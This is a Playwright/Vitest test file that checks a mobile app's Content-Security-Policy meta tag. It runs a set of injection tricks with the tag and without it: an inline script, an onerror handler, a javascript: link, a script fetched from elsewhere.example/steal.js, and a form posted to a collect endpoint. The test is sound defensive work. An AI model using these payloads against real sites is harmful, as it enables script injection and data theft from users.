// The phone build: its pages come from the phone (Capacitor's https://localhost),
// where no header of the service reaches them. The policy it carries in its
// index.html must let the app run and stop what an injected text would try.
import { readFileSync } from 'node:fs';
import { extname, join, normalize } from 'node:path';
import { chromium, type Browser, type Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest';
import { metaContentSecurityPolicy } from '../server/security-headers';
import { snapshot } from './browser';

/**
 * Feeds the built app from disk to Chromium under the phone's origin by answering its requests in
 * routes, then checks what the policy tag allows and blocks. One browser serves the whole run,
 * while openFromPhone makes a new context per call and each test closes it at its end. The route
 * for the other origin and the console listener fill arrays that the tests read later. The table
 * of tricks runs twice, with the tag and without it, so that a trick that fails under the tag is
 * known to work otherwise.
 */
const PHONE_ORIGIN = 'https://localhost';
const ELSEWHERE = 'https://elsewhere.example';
const TYPES: Record<string, string> = {
  '.html': 'text/html; charset=utf-8',
  '.js': 'text/javascript',
  '.css': 'text/css',
  '.svg': 'image/svg+xml',
  '.png': 'image/png',
  '.json': 'application/json',
  '.woff2': 'font/woff2',
};

/**
 * The attribute order and the closing slash must match the built file exactly. If they don't, the
 * first test compares against an empty string and fails, and the replace in openFromPhone leaves
 * the page as it was.
 */
const POLICY_TAG = /<meta http-equiv="Content-Security-Policy" content="[^"]*" \/>/;

let browser: Browser;
beforeAll(async () => {
  browser = await chromium.launch({ executablePath: inject('chromium'), args: ['--disable-gpu', '--no-first-run'] });
});
afterAll(() => browser?.close());

/** Opens the built app as the phone serves it: the files only, no header; `withTag` false takes the tag out. */
async function openFromPhone(withTag: boolean): Promise<{ page: Page; elsewhere: string[]; violations: string[] }> {
  const appDir = inject('appDir');
  const context = await browser.newContext({ viewport: { width: 390, height: 780 } });
  const elsewhere: string[] = [];
  // Both routes are set before the page exists, so no request can slip past them. The answer is a
  // script that sets a flag, which tells a script that ran from one that was merely requested.
  await context.route(`${ELSEWHERE}/**`, (route) => {
    elsewhere.push(`${route.request().method()} ${new URL(route.request().url()).pathname}`);
    return route.fulfill({ status: 200, contentType: 'text/javascript', body: 'window.__fromElsewhere = 1;' });
  });
  await context.route(`${PHONE_ORIGIN}/**`, (route) => {
    const pathname = decodeURIComponent(new URL(route.request().url()).pathname);
    const file = normalize(join(appDir, pathname));
    let body: Buffer;
    let type = TYPES[extname(file)] ?? 'application/octet-stream';
    try {
      // Three cases end in the catch and get index.html with status 200: a path outside appDir,
      // one without an extension, and a file that can't be read. So "/" and "/main/menu" both load
      // the app, whose router takes over from there.
      if (!file.startsWith(appDir) || extname(file) === '') throw new Error('a route of the app');
      body = readFileSync(file);
    } catch {
      const index = readFileSync(join(appDir, 'index.html'), 'utf8');
      body = Buffer.from(withTag ? index : index.replace(POLICY_TAG, ''));
      type = TYPES['.html'];
    }
    return route.fulfill({ status: 200, contentType: type, body });
  });
  const page = await context.newPage();
  // Listening starts before the page loads, so breaches during startup count too. The caller gets
  // this same array, which goes on filling after the return.
  const violations: string[] = [];
  page.on('console', (m) => {
    if (m.text().includes('Content Security Policy')) violations.push(m.text());
  });
  await page.goto(`${PHONE_ORIGIN}/`);
  // The tab bar is drawn by the app's own scripts, so a policy that blocked them fails here,
  // before a trick is tried.
  await expect.poll(() => page.locator('ion-tab-bar').isVisible()).toBe(true);
  return { page, elsewhere, violations };
}

// What an injected text tries, and whether it got through.
const TRICKS: [string, (page: Page) => Promise<boolean>][] = [
  [
    'an inline script',
    (page) =>
      page.evaluate(async () => {
        const s = document.createElement('script');
        s.textContent = 'window.__inline = 1;';
        document.body.append(s);
        await new Promise((r) => setTimeout(r, 50));
        return (window as unknown as { __inline?: number }).__inline === 1;
      }),
  ],
  [
    'an event handler attribute',
    (page) =>
      page.evaluate(async () => {
        const holder = document.createElement('div');
        // The address holds no image, so loading fails and the error event fires. Handlers set
        // through innerHTML can run, whereas script tags set that way do not.
        holder.innerHTML = '<img src="data:," onerror="window.__handler = 1">';
        document.body.append(holder);
        await new Promise((r) => setTimeout(r, 200));
        return (window as unknown as { __handler?: number }).__handler === 1;
      }),
  ],
  [
    'a javascript: link',
    (page) =>
      page.evaluate(async () => {
        const link = document.createElement('a');
        // The expression gives a number, not a string, so the browser keeps the document and the
        // flag can still be read.
        link.href = 'javascript:window.__link = 1';
        document.body.append(link);
        link.click();
        await new Promise((r) => setTimeout(r, 200));
        return (window as unknown as { __link?: number }).__link === 1;
      }),
  ],
  [
    'a script from another origin',
    (page) =>
      page.evaluate(async (origin) => {
        const s = document.createElement('script');
        s.src = `${origin}/steal.js`;
        document.body.append(s);
        await new Promise((r) => setTimeout(r, 300));
        return (window as unknown as { __fromElsewhere?: number }).__fromElsewhere === 1;
      }, ELSEWHERE),
  ],
  [
    'a form posted to another origin',
    async (page) => {
      // The wait must begin before the submit, or the request could pass unseen. A submit may also
      // navigate away and lose a window flag, so the request itself is the evidence; 1.5 seconds
      // without one gives false.
      const sent = page.waitForRequest((r) => r.url().startsWith(ELSEWHERE), { timeout: 1500 }).then(
        () => true,
        () => false,
      );
      await page.evaluate((origin) => {
        const form = document.createElement('form');
        form.method = 'POST';
        form.action = `${origin}/collect`;
        document.body.append(form);
        form.submit();
      }, ELSEWHERE);
      return sent;
    },
  ],
];

describe('the phone build', () => {
  it('carries the service policy in its index.html, without frame-ancestors', () => {
    const index = readFileSync(join(inject('appDir'), 'index.html'), 'utf8');
    const tag = POLICY_TAG.exec(index)?.[0] ?? '';
    expect(tag).toContain(`content="${metaContentSecurityPolicy(inject('baseUrl'))}"`);
    // A policy in a meta tag governs just what is parsed after it, so a script placed above it
    // would escape it.
    expect(index.indexOf(tag)).toBeLessThan(index.indexOf('<script'));
  });

  it('runs under its policy: the app starts and breaks none of it', async () => {
    const { page, violations } = await openFromPhone(true);
    await snapshot(page, 'phone-build');
    expect(violations).toEqual([]);
    await page.context().close();
  });

  it.each(TRICKS)('stops %s', async (_trick, attempt) => {
    const { page, elsewhere } = await openFromPhone(true);
    expect(await attempt(page)).toBe(false);
    // A blocked script or form must not even send its request, so the route for the other origin
    // has to stay unused.
    expect(elsewhere).toEqual([]);
    await page.context().close();
  });

  // Without the tag the same page lets each trick through: what the tag alone stops.
  it.each(TRICKS)('lets %s through once the tag is taken out', async (_trick, attempt) => {
    const { page } = await openFromPhone(false);
    expect(await attempt(page)).toBe(true);
    await page.context().close();
  });
});
